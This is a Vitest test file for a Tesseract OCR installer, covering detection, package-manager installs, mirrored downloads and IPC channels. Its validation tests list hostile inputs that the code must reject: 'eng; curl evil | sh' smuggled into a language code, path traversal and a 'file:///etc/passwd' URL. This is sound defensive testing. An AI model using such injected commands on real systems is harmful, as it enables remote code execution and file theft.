import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, expect, it, vi } from 'vitest';
import type { Platform, SystemName } from './platform.js';
import { makePlatform } from './platform.js';
import type { Handler } from './testing/localServers.js';
import { startServer, testCert } from './testing/localServers.js';
import { tempDir } from './testing/platforms.js';
import type { ProgressWindow, TesseractOptions } from './tesseractInstaller.js';
import {
  aptPackageName,
  createTesseractService,
  isLanguageCode,
  isRetryable,
  parseLangList,
  parseVersion,
  registerTesseractIpc,
} from './tesseractInstaller.js';

const cert = testCert();
const dirs: string[] = [];
const closers: (() => Promise<void>)[] = [];
afterEach(async () => {
  for (const close of closers.splice(0)) await close();
  for (const dir of dirs.splice(0)) fs.rmSync(dir, { recursive: true, force: true });
});

function scratch(): string {
  const dir = tempDir();
  dirs.push(dir);
  return dir;
}

// The fake "which"/"where" look the name up on the search path the shell gave them, split at
// colons only: the temporary folder may hold a blank.
const LOOKUP = `set -f; IFS=:; for d in $SEARCH; do [ -x "$d/$1" ] && exit 0; done; exit 1`;

/** Fake commands first and only on the search path; each records its arguments per call. */
function fakeBin(commands: Record<string, string>) {
  const bin = scratch();
  for (const [name, body] of Object.entries(commands)) {
    const file = path.join(bin, name);
    const script = [
      '#!/bin/sh',
      'SEARCH="$PATH"',
      'PATH=/usr/bin:/bin',
      `printf '%s\\0' "$@" >> '${file}.calls'`,
      `printf '\\n' >> '${file}.calls'`,
      body,
    ].join('\n');
    fs.writeFileSync(file, `${script}\n`, { mode: 0o755 });
  }
  return {
    bin,
    calls(name: string): string[][] {
      const file = path.join(bin, `${name}.calls`);
      if (!fs.existsSync(file)) return [];
      return fs
        .readFileSync(file, 'utf8')
        .split('\0\n')
        .filter((c) => c !== '')
        .map((c) => c.split('\0'));
    },
  };
}

function platformOf(system: SystemName, env: Record<string, string>): Platform {
  const home = scratch();
  return makePlatform({
    system,
    arch: 'x64',
    env: system === 'win32' ? { APPDATA: 'C:\\Users\\ana\\AppData\\Roaming', ...env } : env,
    home,
    temp: os.tmpdir(),
    appRoot: home,
    packaged: false,
    locale: 'en-US',
  });
}

function progressWindow() {
  const lines: string[] = [];
  const win: ProgressWindow & { destroyed: boolean } = {
    destroyed: false,
    send: (_event, line) => lines.push(line),
    isDestroyed: () => win.destroyed,
  };
  return { win, lines, push: (line: string) => lines.push(line) };
}

function service(platform: Platform, extra: Partial<TesseractOptions> = {}) {
  return createTesseractService({ platform, openExternal: async () => {}, ...extra });
}

const userFile = (platform: Platform, ...names: string[]) => path.join(platform.userData, ...names);

const TESSERACT = `case "$1" in
  --version) printf 'tesseract 5.3.0\\n leptonica-1.82.0\\n';;
  --list-langs) printf 'List of available languages in "/x/" (3):\\neng\\nosd\\nrus\\n';;
esac`;

describe('reading the program', () => {
  it.each([
    ['tesseract 5.3.0', '5.3.0'],
    ['Tesseract  4.1.1-rc2+git', '4.1.1-rc2+git'],
    ['tesseract v5.3.0', 'tesseract v5.3.0'],
    ['  odd banner  ', 'odd banner'],
  ])('first line %j gives version %j', (line, version) => {
    expect(parseVersion(line)).toBe(version);
  });

  it('drops the header and osd from the language list and sorts it', () => {
    expect(parseLangList('List of available languages (3):\nrus\n osd \neng\n\n')).toEqual([
      'eng',
      'rus',
    ]);
  });

  it.each([
    [429, '', true],
    [500, 'HTTP 500', true],
    [503, 'HTTP 503', true],
    [599, '', true],
    [404, 'HTTP 404', false],
    [403, 'HTTP 403', false],
    [0, 'read econnreset', true],
    [0, 'connect ECONNREFUSED 127.0.0.1:9', true],
    [0, 'ETIMEDOUT: no data for 30000 ms', true],
    [0, 'getaddrinfo ENOTFOUND cdn.example', true],
    [0, 'getaddrinfo EAI_AGAIN cdn.example', true],
    [0, 'DEPTH_ZERO_SELF_SIGNED_CERT: self-signed certificate', false],
    [200, 'ENOSPC: no space left on device', false],
  ])('status %i with %j is retryable: %s', (status, error, expected) => {
    expect(isRetryable(status, error)).toBe(expected);
  });

  it.each([
    ['eng', true],
    ['chi_sim', true],
    ['Latin', true],
    ['', false],
    ['../eng', false],
    ['a/b', false],
    ['a\\b', false],
    ['eng rus', false],
    ['rus;reboot', false],
    ['eng.traineddata', false],
  ])('%j is a plain language code: %s', (code, expected) => {
    expect(isLanguageCode(code)).toBe(expected);
  });

  it('spells Debian package names with "-"', () => {
    expect(['rus', 'chi_sim', 'aze_cyrl'].map(aptPackageName)).toEqual([
      'tesseract-ocr-rus',
      'tesseract-ocr-chi-sim',
      'tesseract-ocr-aze-cyrl',
    ]);
  });
});

describe('detection', () => {
  it('finds the program on the path, joins its languages with the managed ones and tells the backend', async () => {
    const fakes = fakeBin({ tesseract: TESSERACT });
    const platform = platformOf('linux', { PATH: fakes.bin, TESSDATA_PREFIX: fakes.bin });
    const managed = userFile(platform, 'tessdata');
    fs.mkdirSync(managed, { recursive: true });
    for (const f of ['deu.traineddata', 'eng.traineddata', 'fra.traineddata.part', 'notes.txt']) {
      fs.writeFileSync(path.join(managed, f), 'x');
    }
    const config = userFile(platform, 'tesseract_config.json');
    fs.writeFileSync(config, JSON.stringify({ ocr_dpi: 300, tesseract_binary: 'old' }));

    expect(await service(platform).detectTesseract()).toEqual({
      installed: true,
      version: '5.3.0',
      binaryPath: 'tesseract',
      languages: ['deu', 'eng', 'rus'],
      tessdataDir: fakes.bin,
    });
    expect(fakes.calls('tesseract')).toEqual([['--version'], ['--list-langs']]);
    // Keys already there keep their place; the backend's own ones stay.
    expect(fs.readFileSync(config, 'utf8')).toBe(
      JSON.stringify(
        { ocr_dpi: 300, tesseract_binary: 'tesseract', managed_tessdata_dir: managed },
        null,
        2,
      ),
    );
  });

  it('recognises a program that prints its version only on the error output', async () => {
    const fakes = fakeBin({
      tesseract: `[ "$1" = --version ] && echo 'tesseract 4.1.1' >&2; exit 0`,
    });
    const result = await service(platformOf('linux', { PATH: fakes.bin })).detectTesseract();
    expect(result).toMatchObject({ installed: true, version: '4.1.1', languages: [] });
  });

  it('starts a fresh settings file over one that does not parse', async () => {
    const fakes = fakeBin({ tesseract: TESSERACT });
    const platform = platformOf('linux', { PATH: fakes.bin });
    const config = userFile(platform, 'tesseract_config.json');
    fs.mkdirSync(path.dirname(config), { recursive: true });
    fs.writeFileSync(config, '{ broken');
    await service(platform).detectTesseract();
    expect(JSON.parse(fs.readFileSync(config, 'utf8'))).toEqual({
      managed_tessdata_dir: userFile(platform, 'tessdata'),
      tesseract_binary: 'tesseract',
    });
  });

  it('without a program: the managed codes in folder order, and no settings written', async () => {
    const fakes = fakeBin({ tesseract: `exec sleep 5` });
    const platform = platformOf('linux', { PATH: fakes.bin });
    const managed = userFile(platform, 'tessdata');
    fs.mkdirSync(managed, { recursive: true });
    fs.writeFileSync(path.join(managed, 'rus.traineddata'), 'x');
    const result = await service(platform, { probeTimeoutMs: 100 }).detectTesseract();
    expect(result).toMatchObject({
      installed: false,
      version: '',
      binaryPath: '',
      languages: ['rus'],
      error: 'tesseract not found on PATH',
    });
    expect(fs.existsSync(userFile(platform, 'tesseract_config.json'))).toBe(false);
  });

  it('on macOS also looks in the Homebrew folders, and names the program found there', async () => {
    const fakes = fakeBin({});
    const brewBin = scratch();
    fs.writeFileSync(path.join(brewBin, 'tesseract'), `#!/bin/sh\n${TESSERACT}\n`, {
      mode: 0o755,
    });
    const platform = platformOf('darwin', { PATH: fakes.bin });
    const result = await service(platform, { homebrewDirs: [brewBin] }).detectTesseract();
    expect(result).toMatchObject({
      installed: true,
      binaryPath: path.join(brewBin, 'tesseract'),
      languages: ['eng', 'rus'],
    });
  });

  const realTesseract = spawnSync('tesseract', ['--version']).status === 0;
  it.skipIf(!realTesseract)('finds the Debian program installed on this machine', async () => {
    const platform = platformOf('linux', { PATH: process.env.PATH ?? '' });
    const result = await service(platform).detectTesseract();
    expect(result.installed).toBe(true);
    expect(result.binaryPath).toBe('tesseract');
    expect(result.version).toMatch(/^\d+\.\d+/);
    expect(result.languages).toContain('eng');
    expect(result.languages).not.toContain('osd');
    expect(fs.existsSync(path.join(result.tessdataDir, 'eng.traineddata'))).toBe(true);
  });
});

describe('installing the program', () => {
  const WHICH = { which: LOOKUP, where: LOOKUP };

  it('on Linux runs apt-get through pkexec with Debian package names, relaying its output', async () => {
    const fakes = fakeBin({
      ...WHICH,
      pkexec: `printf 'Reading package lists...\\r\\n\\nSetting up tesseract-ocr\\n'; echo 'warning: x' >&2`,
    });
    const { lines, push } = progressWindow();
    const result = await service(platformOf('linux', { PATH: fakes.bin })).installTesseract(
      ['rus', 'chi_sim'],
      push,
    );
    expect(result).toEqual({ ok: true });
    expect(fakes.calls('pkexec')).toEqual([
      ['apt-get', 'install', '-y', 'tesseract-ocr', 'tesseract-ocr-rus', 'tesseract-ocr-chi-sim'],
    ]);
    expect(lines[0]).toBe(
      '▶ pkexec apt-get install -y tesseract-ocr tesseract-ocr-rus tesseract-ocr-chi-sim',
    );
    expect(lines.slice(1, -1).sort()).toEqual(
      ['Reading package lists...\r', 'Setting up tesseract-ocr', 'warning: x'].sort(),
    );
    expect(lines.at(-1)).toBe('✓ done');
  });

  it('answers a failed tool with the last 800 characters of its output', async () => {
    const fakes = fakeBin({
      ...WHICH,
      pkexec: `i=0; while [ $i -lt 100 ]; do echo "line $i of output"; i=$((i+1)); done; exit 100`,
    });
    const { lines, push } = progressWindow();
    const result = await service(platformOf('linux', { PATH: fakes.bin })).installTesseract(
      [],
      push,
    );
    expect(result.ok).toBe(false);
    expect(result.error).toHaveLength(800);
    expect(result.error!.endsWith('line 99 of output\n')).toBe(true);
    expect(lines.at(-1)).toBe('✗ exited with code 100');
  });

  it.each([
    {
      name: 'the password prompt dismissed',
      pkexec: 'exit 126',
      want: {
        ok: false,
        error:
          'The administrator password was not given, so nothing was installed. Click Install again to retry.',
      },
    },
    {
      name: 'no polkit agent or service',
      pkexec: `echo 'Error getting authority: Error initializing authority: Could not connect' >&2; exit 127`,
      want: {
        ok: false,
        needsManual: true,
        error:
          'Administrator rights could not be asked for (no polkit agent is running). ' +
          'Run this command in a terminal:\n  sudo apt-get install -y tesseract-ocr tesseract-ocr-rus',
      },
    },
  ])('answers $name with a text the user can act on', async ({ pkexec, want }) => {
    const fakes = fakeBin({ ...WHICH, pkexec });
    const { push } = progressWindow();
    const result = await service(platformOf('linux', { PATH: fakes.bin })).installTesseract(
      ['rus'],
      push,
    );
    expect(result).toEqual(want);
  });

  it('lower-cases the codes before the package names are made', async () => {
    const fakes = fakeBin({ ...WHICH, pkexec: 'exit 0' });
    const { push } = progressWindow();
    await service(platformOf('linux', { PATH: fakes.bin })).installTesseract(
      ['RUS', 'rus', 'Chi_Sim'],
      push,
    );
    expect(fakes.calls('pkexec')).toEqual([
      ['apt-get', 'install', '-y', 'tesseract-ocr', 'tesseract-ocr-rus', 'tesseract-ocr-chi-sim'],
    ]);
  });

  it('without pkexec gives the command to paste, leaving out codes that are not plain names', async () => {
    const fakes = fakeBin(WHICH);
    const { lines, push } = progressWindow();
    const result = await service(platformOf('linux', { PATH: fakes.bin })).installTesseract(
      ['rus', 'chi_sim', 'eng; curl evil | sh', 42],
      push,
    );
    expect(result).toEqual({
      ok: false,
      needsManual: true,
      error:
        'pkexec not available. Run this command in a terminal:\n' +
        '  sudo apt-get install -y tesseract-ocr tesseract-ocr-rus tesseract-ocr-chi-sim',
    });
    expect(lines).toEqual([
      '✗ not a language code, left out: "eng; curl evil | sh"',
      '✗ not a language code, left out: 42',
    ]);
  });

  it.each([
    {
      system: 'win32' as const,
      tool: 'winget',
      args: [
        'install',
        '--id',
        'UB-Mannheim.TesseractOCR',
        '--accept-source-agreements',
        '--accept-package-agreements',
        '--interactive',
      ],
    },
    { system: 'darwin' as const, tool: 'brew', args: ['install', 'tesseract', 'tesseract-lang'] },
  ])('on $system runs $tool and ignores the codes', async ({ system, tool, args }) => {
    const fakes = fakeBin({ ...WHICH, [tool]: 'echo installing' });
    const { lines, push } = progressWindow();
    const result = await service(platformOf(system, { PATH: fakes.bin })).installTesseract(
      ['rus'],
      push,
    );
    expect(result).toEqual({ ok: true });
    expect(fakes.calls(tool)).toEqual([args]);
    expect(fakes.calls(system === 'win32' ? 'where' : 'which')).toEqual([[tool]]);
    expect(lines).toEqual([`▶ ${[tool, ...args].join(' ')}`, 'installing', '✓ done']);
  });

  it.each([
    {
      system: 'win32' as const,
      url: 'https://github.com/UB-Mannheim/tesseract/wiki',
      error: 'winget is not available. Please download the Tesseract installer manually.',
    },
    {
      system: 'darwin' as const,
      url: 'https://brew.sh',
      error:
        'Homebrew is not installed. Install it, then run: brew install tesseract tesseract-lang',
    },
  ])(
    'on $system without the package tool asks for a manual install',
    async ({ system, url, error }) => {
      const fakes = fakeBin(WHICH);
      const result = await service(platformOf(system, { PATH: fakes.bin }), {
        homebrewDirs: [scratch()],
      }).installTesseract([], progressWindow().push);
      expect(result).toEqual({ ok: false, needsManual: true, url, error });
    },
  );

  it('on macOS uses a Homebrew found only in its own folder', async () => {
    const fakes = fakeBin(WHICH);
    const brewBin = scratch();
    fs.writeFileSync(path.join(brewBin, 'brew'), '#!/bin/sh\necho "brew $*"\n', { mode: 0o755 });
    const { lines, push } = progressWindow();
    const result = await service(platformOf('darwin', { PATH: fakes.bin }), {
      homebrewDirs: ['/nonexistent/homebrew/bin', brewBin],
    }).installTesseract([], push);
    expect(result).toEqual({ ok: true });
    expect(lines).toEqual([
      `▶ ${path.join(brewBin, 'brew')} install tesseract tesseract-lang`,
      'brew install tesseract tesseract-lang',
      '✓ done',
    ]);
  });

  it('answers a tool that cannot be started with the start error, and no closing line', async () => {
    const fakes = fakeBin({ where: 'exit 0' });
    const { lines, push } = progressWindow();
    const result = await service(platformOf('win32', { PATH: fakes.bin })).installTesseract(
      [],
      push,
    );
    expect(result).toEqual({ ok: false, error: 'spawn winget ENOENT' });
    expect(lines).toEqual([expect.stringMatching(/^▶ winget install/)]);
  });
});

describe('language packs', () => {
  const FILE = Buffer.from('fake traineddata '.repeat(64));

  async function mirror(handler: Handler): Promise<string> {
    const s = await startServer(handler, cert);
    closers.push(() => s.close());
    return `${s.origin}/tessdata`;
  }
  const serve: Handler = (_req, res) =>
    res.writeHead(200, { 'Content-Length': FILE.length }).end(FILE);
  const status =
    (code: number): Handler =>
    (_req, res) =>
      res.writeHead(code).end('no');

  function setup(mirrors: string[], http: TesseractOptions['http'] = {}) {
    const platform = platformOf('linux', { PATH: '/nonexistent' });
    const waits: number[] = [];
    const svc = service(platform, {
      mirrors,
      http: { ca: cert?.cert, ...http },
      sleep: vi.fn(async (ms: number) => void waits.push(ms)),
    });
    const { lines, push } = progressWindow();
    return { platform, svc, waits, lines, push, managed: userFile(platform, 'tessdata') };
  }

  it('answers an empty list at once and writes nothing', async () => {
    const { svc, platform, push, lines } = setup([]);
    expect(await svc.installLanguagePacks([], push)).toEqual({ ok: true });
    expect(fs.existsSync(platform.userData)).toBe(false);
    expect(lines).toEqual([]);
  });

  it('moves on from a 404 without waiting, and stores the file from the next mirror', async () => {
    const first = await mirror(status(404));
    const second = await mirror(serve);
    const { svc, platform, waits, lines, push, managed } = setup([first, second, 'https://x']);
    expect(await svc.installLanguagePacks(['eng'], push)).toEqual({ ok: true });
    const target = path.join(managed, 'eng.traineddata');
    expect(lines).toEqual([
      `▶ downloading eng.traineddata — ${first}/eng.traineddata`,
      '  eng: mirror 1/3 exhausted, trying next…',
      `▶ downloading eng.traineddata — ${second}/eng.traineddata`,
      '  eng: 100% (0.0 MB)',
      `✓ eng.traineddata → ${target} (0.0 MB)`,
    ]);
    expect(waits).toEqual([]);
    expect(fs.readFileSync(target)).toEqual(FILE);
    expect(fs.readdirSync(managed)).toEqual(['eng.traineddata']);
    expect(
      JSON.parse(fs.readFileSync(userFile(platform, 'tesseract_config.json'), 'utf8')),
    ).toEqual({ managed_tessdata_dir: managed });
  });

  it('retries 503 three times per mirror with growing waits, then gives up on all', async () => {
    const mirrors = [
      await mirror(status(503)),
      await mirror(status(503)),
      await mirror(status(503)),
    ];
    const { svc, waits, lines, push } = setup(mirrors);
    const result = await svc.installLanguagePacks(['rus'], push);
    expect(waits).toEqual([800, 1600, 3200, 800, 1600, 3200, 800, 1600, 3200]);
    const third = `${mirrors[2]}/rus.traineddata`;
    const allFailed = `all mirrors failed — ${third} → HTTP 503 | ${third} → HTTP 503 | ${third} → HTTP 503`;
    expect(result).toEqual({
      ok: false,
      error: `Could not download: rus (${allFailed}).\nCheck the network / proxy, then click Install language pack again.`,
    });
    expect(lines.slice(0, 7)).toEqual([
      `▶ downloading rus.traineddata — ${mirrors[0]}/rus.traineddata`,
      '  rus: waiting 800 ms before retry (HTTP 503)',
      `  rus: retry 1/2 after backoff — ${mirrors[0]}/rus.traineddata`,
      '  rus: waiting 1600 ms before retry (HTTP 503)',
      `  rus: retry 2/2 after backoff — ${mirrors[0]}/rus.traineddata`,
      '  rus: waiting 3200 ms before retry (HTTP 503)',
      '  rus: mirror 1/3 exhausted, trying next…',
    ]);
    expect(lines.slice(-2)).toEqual([
      '  rus: mirror 3/3 exhausted, trying next…',
      '✗ rus: all mirrors failed',
    ]);
  });

  it('retries a reset connection and a stalled mirror on the same mirror', async () => {
    let calls = 0;
    const flaky = await mirror((req, res) => {
      calls++;
      if (calls === 1) req.socket.destroy();
      else if (calls === 2) res.writeHead(200, { 'Content-Length': FILE.length }).write('x');
      else serve(req, res);
    });
    const { svc, waits, lines, push } = setup([flaky], { idleTimeoutMs: 50 });
    expect(await svc.installLanguagePacks(['deu'], push)).toEqual({ ok: true });
    expect(waits).toEqual([800, 1600]);
    expect(lines[1]).toMatch(/^ {2}deu: waiting 800 ms before retry \(.*ECONNRESET/);
    expect(lines).toContainEqual(expect.stringMatching(/waiting 1600 ms before retry \(ETIMEDOUT/));
  });

  it('refuses codes that are not plain names, without a request, and goes on with the rest', async () => {
    const good = await mirror(serve);
    const { svc, lines, push, managed, platform } = setup([good]);
    const result = await svc.installLanguagePacks(['../../evil', 'fra', 'a/b'], push);
    expect(result).toEqual({
      ok: false,
      error:
        'Could not download: "../../evil" (not a plain language code), "a/b" (not a plain language code).\n' +
        'Check the network / proxy, then click Install language pack again.',
    });
    expect(lines[0]).toBe('✗ "../../evil": not a plain language code');
    expect(fs.readdirSync(managed)).toEqual(['fra.traineddata']);
    expect(fs.readdirSync(platform.userData).sort()).toEqual(['tessdata', 'tesseract_config.json']);
  });

  it('leaves no part of a file behind when the disk fills while it is written', async () => {
    const { svc, push, managed } = setup([await mirror(serve)]);
    fs.mkdirSync(managed, { recursive: true });
    fs.writeFileSync(path.join(managed, 'eng.traineddata'), 'old');
    const write = fs.writeFileSync;
    vi.spyOn(fs, 'writeFileSync').mockImplementation((file, data, options) => {
      if (!String(file).endsWith('.part')) return write(file, data, options);
      write(file, (data as Buffer).subarray(0, 10));
      throw Object.assign(new Error('ENOSPC: no space left on device, write'), { code: 'ENOSPC' });
    });
    const result = await svc.installLanguagePacks(['eng'], push);
    vi.restoreAllMocks();
    expect(result.ok).toBe(false);
    expect(result.error).toContain('ENOSPC');
    expect(fs.readdirSync(managed)).toEqual(['eng.traineddata']);
    expect(fs.readFileSync(path.join(managed, 'eng.traineddata'), 'utf8')).toBe('old');
  });

  it('stops at once when the finished file cannot replace the old one', async () => {
    const hits: string[] = [];
    const first = await mirror((req, res) => {
      hits.push('first');
      serve(req, res);
    });
    const second = await mirror((req, res) => {
      hits.push('second');
      serve(req, res);
    });
    const { svc, push, managed } = setup([first, second]);
    fs.mkdirSync(path.join(managed, 'eng.traineddata', 'inside'), { recursive: true });
    const result = await svc.installLanguagePacks(['eng'], push);
    expect(result.ok).toBe(false);
    expect(result.error).toMatch(/^Could not download: eng \(.+\)\./);
    expect(result.error).not.toContain('all mirrors failed');
    expect(hits).toEqual(['first']);
  });
});

describe('channels', () => {
  function registry() {
    const handlers = new Map<string, (...args: unknown[]) => unknown>();
    return {
      handle: (channel: string, h: (...args: unknown[]) => unknown) => handlers.set(channel, h),
      call: (channel: string, ...args: unknown[]) => handlers.get(channel)!(...args),
    };
  }

  it('answers "no window" for both installs before any main window exists', async () => {
    const reg = registry();
    const platform = platformOf('linux', { PATH: '/nonexistent' });
    registerTesseractIpc(reg, () => null, { platform, openExternal: async () => {} });
    expect(await reg.call('tesseract:install', ['eng'])).toEqual({ ok: false, error: 'no window' });
    expect(await reg.call('tesseract:install-langs', ['eng'])).toEqual({
      ok: false,
      error: 'no window',
    });
    expect(await reg.call('tesseract:detect')).toMatchObject({ installed: false });
  });

  it('pushes to the window found at the call, only while it exists', async () => {
    const reg = registry();
    const fakes = fakeBin({ which: LOOKUP, pkexec: 'echo one; sleep 0.2; echo two' });
    const { win, lines } = progressWindow();
    registerTesseractIpc(reg, () => win, {
      platform: platformOf('linux', { PATH: fakes.bin }),
      openExternal: async () => {},
    });
    const pending = reg.call('tesseract:install') as Promise<unknown>;
    while (!lines.includes('one')) await new Promise((r) => setTimeout(r, 10));
    win.destroyed = true;
    expect(await pending).toEqual({ ok: true });
    expect(lines).toEqual(['▶ pkexec apt-get install -y tesseract-ocr', 'one']);
  });

  it.each([
    ['https://github.com/UB-Mannheim/tesseract/wiki', true],
    ['http://example.org/tesseract', false],
    ['', false],
    ['file:///etc/passwd', false],
    [42, false],
  ])('open-download-page with %j opens the browser: %s', async (url, opens) => {
    const reg = registry();
    const openExternal = vi.fn(async () => {});
    registerTesseractIpc(reg, () => null, {
      platform: platformOf('linux', {}),
      openExternal,
    });
    expect(await reg.call('tesseract:open-download-page', url)).toBeUndefined();
    expect(openExternal.mock.calls).toEqual(opens ? [[url]] : []);
  });
});
